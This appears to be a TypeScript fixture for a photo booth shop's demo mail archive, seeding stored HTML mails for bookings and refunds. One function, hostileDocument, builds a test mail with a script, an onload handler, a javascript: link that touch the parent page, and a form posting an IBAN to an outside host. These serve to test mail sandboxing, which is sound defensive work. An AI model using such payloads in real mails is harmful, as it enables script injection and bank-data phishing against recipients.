import { addDays, type DemoBooking } from './bookings';
import {
  bookingMailsOf,
  inquiriesOf,
  inquiryBookingId,
  inquiryMailsOf,
  marketingMailsOf,
  refundMailsOf,
  type DemoMail,
} from './bookingDetails';

/**
 * The stored documents of the sent mails: each mail's whole HTML as the mail archive keeps it, with
 * its styles, inline images and links. One booking (the first cancelled one of the seed) carries
 * two mails of its own beside the usual ones: a hostile document, as a tampered template or a
 * forwarded outside mail would bring it, and a refund mail whose document is gone from the archive,
 * so that fetching or resending it fails.
 */

/** One resend of a mail, as the back end files it. */
export interface DemoMailResend {
  mailId: number;
  resendReason: string;
  resentAt: string;
}

/** What the back end keeps about sent mails beside the bookings. */
export interface DemoMailArchive {
  /** The booking with the hostile mail and the mail without a document, chosen once at seeding. */
  sampleBookingId?: number;
  resends: DemoMailResend[];
}

/** The booking of the seed that carries the hostile mail and the mail without a document. */
export function mailSampleBooking(bookings: readonly DemoBooking[]): DemoBooking | undefined {
  return bookings.find((booking) => booking.status?.isCanceled);
}

export function seedMailArchive(bookings: readonly DemoBooking[]): DemoMailArchive {
  return { sampleBookingId: mailSampleBooking(bookings)?.id, resends: [] };
}

/** The hostile mail of the sample booking (in its booking mails). */
export const hostileMailId = (booking: Pick<DemoBooking, 'id'>) => booking.id * 100 + 9;
/** The refund mail of the sample booking whose document is gone. */
export const unavailableMailId = (booking: Pick<DemoBooking, 'id'>) => booking.id * 100 + 21;

export const UNAVAILABLE_CONTENT_MESSAGE =
  'E-Mail-Inhalt nicht mehr im Archiv / Mail content no longer archived';
export const UNAVAILABLE_RESEND_MESSAGE =
  'E-Mail kann nicht erneut versendet werden: Inhalt nicht mehr im Archiv / Mail cannot be sent again: content no longer archived';

const dateTime = (date: string | undefined, time: string) => (date ? `${date}T${time}:00+01:00` : '');

/** The sample booking's own extra booking mails (none for every other booking). */
function sampleBookingMails(booking: DemoBooking, archive: DemoMailArchive): DemoMail[] {
  if (booking.id !== archive.sampleBookingId) return [];
  return [
    {
      id: hostileMailId(booking),
      subject: 'Dein Gutschein für die nächste Feier',
      createdAt: dateTime(addDays(booking.fulfillmentDates?.orderedAt ?? '', 2), '19:12'),
    },
  ];
}

/** The sample booking's own extra refund mails (none for every other booking). */
function sampleRefundMails(booking: DemoBooking, archive: DemoMailArchive): DemoMail[] {
  if (booking.id !== archive.sampleBookingId) return [];
  return [
    {
      id: unavailableMailId(booking),
      subject: 'Erstattung: Bankverbindung benötigt',
      createdAt: dateTime(addDays(booking.fulfillmentDates?.orderedAt ?? '', 6), '09:40'),
    },
  ];
}

/** The booking's own mails as the details list them, the sample's extra mail included. */
export function bookingMailsWithSamples(booking: DemoBooking, archive: DemoMailArchive): DemoMail[] {
  return [...bookingMailsOf(booking), ...sampleBookingMails(booking, archive)];
}

/** The booking's refund mails as the details list them, the sample's extra mail included. */
export function refundMailsWithSamples(booking: DemoBooking, archive: DemoMailArchive): DemoMail[] {
  return [...refundMailsOf(booking), ...sampleRefundMails(booking, archive)];
}

const svg = (markup: string) => `data:image/svg+xml;base64,${btoa(markup)}`;

/** The brand mark at the top of every mail. */
export const LOGO_IMAGE = svg(
  '<svg xmlns="http://www.w3.org/2000/svg" width="160" height="40" viewBox="0 0 160 40">' +
    '<rect width="160" height="40" rx="6" fill="#1d3557"/>' +
    '<circle cx="20" cy="20" r="11" fill="#f1c40f"/><circle cx="20" cy="20" r="5" fill="#1d3557"/>' +
    '<text x="40" y="27" font-family="Arial" font-size="20" font-weight="bold" fill="#fff">OSTREL</text></svg>',
);

/** A picture of a photo booth at a party, in the body of the mails. */
export const BOOTH_IMAGE = svg(
  '<svg xmlns="http://www.w3.org/2000/svg" width="520" height="180" viewBox="0 0 520 180">' +
    '<rect width="520" height="180" fill="#fdebd0"/>' +
    '<rect x="220" y="30" width="80" height="120" rx="8" fill="#34495e"/>' +
    '<circle cx="260" cy="70" r="18" fill="#85c1e9"/><rect x="240" y="110" width="40" height="8" fill="#f1c40f"/>' +
    '<circle cx="90" cy="60" r="14" fill="#e74c3c"/><circle cx="430" cy="50" r="12" fill="#27ae60"/>' +
    '<circle cx="150" cy="120" r="10" fill="#8e44ad"/><circle cx="380" cy="130" r="16" fill="#f39c12"/></svg>',
);

const STYLE = `
  body { margin: 0; background: #f4f6f8; font-family: Arial, Helvetica, sans-serif; color: #1f2d3d; }
  .wrapper { max-width: 600px; margin: 0 auto; background: #ffffff; }
  .header { background: #1d3557; padding: 16px 24px; }
  .content { padding: 24px; line-height: 1.5; }
  h1 { font-size: 22px; color: #1d3557; margin: 0 0 16px; }
  .button { display: inline-block; background: #e63946; color: #ffffff !important; padding: 12px 20px;
    border-radius: 4px; text-decoration: none; font-weight: bold; }
  .footer { padding: 16px 24px; font-size: 12px; color: #6b7b8c; border-top: 1px solid #e1e5ea; }
  .footer a { color: #6b7b8c; }
`;

const PORTAL = 'https://www.ostrel.example/de';

interface MailText {
  heading: string;
  paragraphs: string[];
  button?: { label: string; href: string };
}

function escape(text: string): string {
  return text.replace(/[&<>"']/g, (char) => `&#${char.charCodeAt(0)};`);
}

/** A complete mail document in the shop's layout. */
export function mailDocument(subject: string, text: MailText, extraBody = ''): string {
  const button = text.button
    ? `<p><a class="button" href="${text.button.href}" target="_blank">${escape(text.button.label)}</a></p>`
    : '';
  return `<!DOCTYPE html>
<html lang="de">
<head>
<meta charset="utf-8">
<title>${escape(subject)}</title>
<style>${STYLE}</style>
</head>
<body>
<div class="wrapper">
  <div class="header"><a href="${PORTAL}/"><img src="${LOGO_IMAGE}" alt="OSTREL Logo" width="160" height="40"></a></div>
  <div class="content">
    <h1>${escape(text.heading)}</h1>
    <img src="${BOOTH_IMAGE}" alt="Fotobox auf einer Feier" width="520" height="180" style="max-width:100%">
    ${text.paragraphs.map((paragraph) => `<p>${paragraph}</p>`).join('\n    ')}
    ${button}
    ${extraBody}
  </div>
  <div class="footer">
    Fragen? Schreib uns an <a href="mailto:service@ostrel.example">service@ostrel.example</a>.<br>
    <a href="${PORTAL}/impressum/">Impressum</a> · <a href="${PORTAL}/datenschutz/">Datenschutz</a> ·
    <a HREF='${PORTAL}/newsletter/abmelden/'>Abmelden</a>
  </div>
</div>
</body>
</html>`;
}

/** What the mail of each kind says, by the mail's place among its owner's mails. */
function mailText(ownerReference: string, kind: number): MailText {
  const account = { label: 'Zu deinem Kundenkonto', href: `${PORTAL}/account/` };
  switch (kind) {
    case 2:
      return {
        heading: 'Vielen Dank für deine Zahlung',
        paragraphs: [`Wir haben deine Zahlung für die Buchung <b>${ownerReference}</b> erhalten.`],
        button: account,
      };
    case 3:
      return {
        heading: 'Deine Fotobox ist unterwegs',
        paragraphs: [
          'Dein Paket hat unser Lager verlassen.',
          'Den Stand der Lieferung siehst du jederzeit in der Sendungsverfolgung.',
        ],
        button: { label: 'Sendung verfolgen', href: 'https://www.dhl.de/de/privatkunden.html' },
      };
    case 4:
      return {
        heading: 'Deine Bilder sind online',
        paragraphs: ['Die Bilder deiner Feier warten in deiner Online-Galerie auf dich.'],
        button: { label: 'Zur Galerie', href: `${PORTAL}/gallery/${ownerReference}/` },
      };
    case 20:
      return {
        heading: 'Deine Erstattung wurde veranlasst',
        paragraphs: [
          `Für die stornierte Buchung <b>${ownerReference}</b> haben wir die Erstattung veranlasst.`,
          'Das Geld ist in wenigen Tagen auf deinem Konto.',
        ],
        button: account,
      };
    case 50:
      return {
        heading: 'Tipps für deine Fotobox-Party',
        paragraphs: ['Requisiten, Hintergründe und Layouts: so wird deine Fotobox zum Star der Feier.'],
        button: { label: 'Ideen ansehen', href: `${PORTAL}/ideen/` },
      };
    default:
      return {
        heading: `Deine Buchung ${ownerReference}`,
        paragraphs: [
          'Vielen Dank für deine Buchung! Hier sind alle Details auf einen Blick.',
          `Deine Buchungsnummer: <b>${ownerReference}</b>`,
        ],
        button: account,
      };
  }
}

/** What an inquiry's mails say. */
function inquiryMailText(reference: string, kind: number): MailText {
  if (kind === 50) return mailText(reference, 50);
  return {
    heading: kind === 2 ? 'Erinnerung an dein Angebot' : `Dein Angebot ${reference}`,
    paragraphs: [
      kind === 2
        ? 'Dein Angebot ist noch wenige Tage gültig.'
        : 'Vielen Dank für deine Anfrage! Dein persönliches Angebot liegt bereit.',
    ],
    button: { label: 'Angebot ansehen', href: `${PORTAL}/offer/${reference}/` },
  };
}

/**
 * The hostile document: a script, an event handler, a form and a `javascript:` link that each try
 * to reach the application around the mail.
 */
export function hostileDocument(subject: string): string {
  return mailDocument(
    subject,
    {
      heading: 'Dein Gutschein über 20 €',
      paragraphs: ['Löse deinen Gutschein bei deiner nächsten Buchung ein.'],
    },
    `<script>
      parent.postMessage('Mail-Skript lief', '*');
      parent.document.title = 'Mail-Skript lief';
      parent.document.body.dataset.mailScript = 'ran';
    </script>
    <img src="${LOGO_IMAGE}" alt="Gutschein" onload="parent.postMessage('Mail-Handler lief', '*'); parent.document.body.dataset.mailHandler = 'ran'">
    <p><a href="javascript:parent.document.body.innerHTML=''">Gutschein einlösen</a></p>
    <form action="https://gutschein.example/einloesen" method="post" target="_top">
      <input name="iban" placeholder="IBAN"><button type="submit">Bankdaten senden</button>
    </form>`,
  );
}

/** The document of a booking's mail, by its place among the booking's mails. */
export function bookingMailDocument(booking: DemoBooking, mail: DemoMail): string {
  if (mail.id === hostileMailId(booking)) return hostileDocument(mail.subject);
  return mailDocument(mail.subject, mailText(booking.reference, mail.id % 100));
}

export function inquiryMailDocument(reference: string, mail: DemoMail): string {
  return mailDocument(mail.subject, inquiryMailText(reference, mail.id % 100));
}

/** A sent mail found by its id, with its stored document. */
export interface ArchivedMail {
  mail: DemoMail;
  document: () => string;
}

/**
 * The mail of that id among every list the back end keeps: a mail id is its owner's id (a booking's
 * or an inquiry's) times 100 plus its place among the owner's mails.
 */
export function findMail(
  id: number,
  bookings: readonly DemoBooking[],
  archive: DemoMailArchive,
): ArchivedMail | undefined {
  if (!Number.isSafeInteger(id) || id <= 0) return undefined;
  const ownerId = Math.floor(id / 100);
  const booking = bookings.find((entry) => entry.id === ownerId);
  if (booking) {
    const mails = [
      ...bookingMailsWithSamples(booking, archive),
      ...refundMailsWithSamples(booking, archive),
      ...marketingMailsOf(booking.id, booking.fulfillmentDates?.orderedAt ?? ''),
    ];
    const mail = mails.find((entry) => entry.id === id);
    return mail && { mail, document: () => bookingMailDocument(booking, mail) };
  }
  const customerBooking = bookings.find((entry) => entry.id === inquiryBookingId(ownerId));
  const inquiry = customerBooking && inquiriesOf(customerBooking).find((entry) => entry.id === ownerId);
  if (!inquiry) return undefined;
  const mails = [...inquiryMailsOf(inquiry), ...marketingMailsOf(inquiry.id, inquiry.createdAt.slice(0, 10))];
  const mail = mails.find((entry) => entry.id === id);
  return mail && { mail, document: () => inquiryMailDocument(inquiry.reference, mail) };
}

/** Whether the mail's document is gone from the archive. */
export function isUnavailable(id: number, archive: DemoMailArchive): boolean {
  return archive.sampleBookingId !== undefined && id === unavailableMailId({ id: archive.sampleBookingId });
}
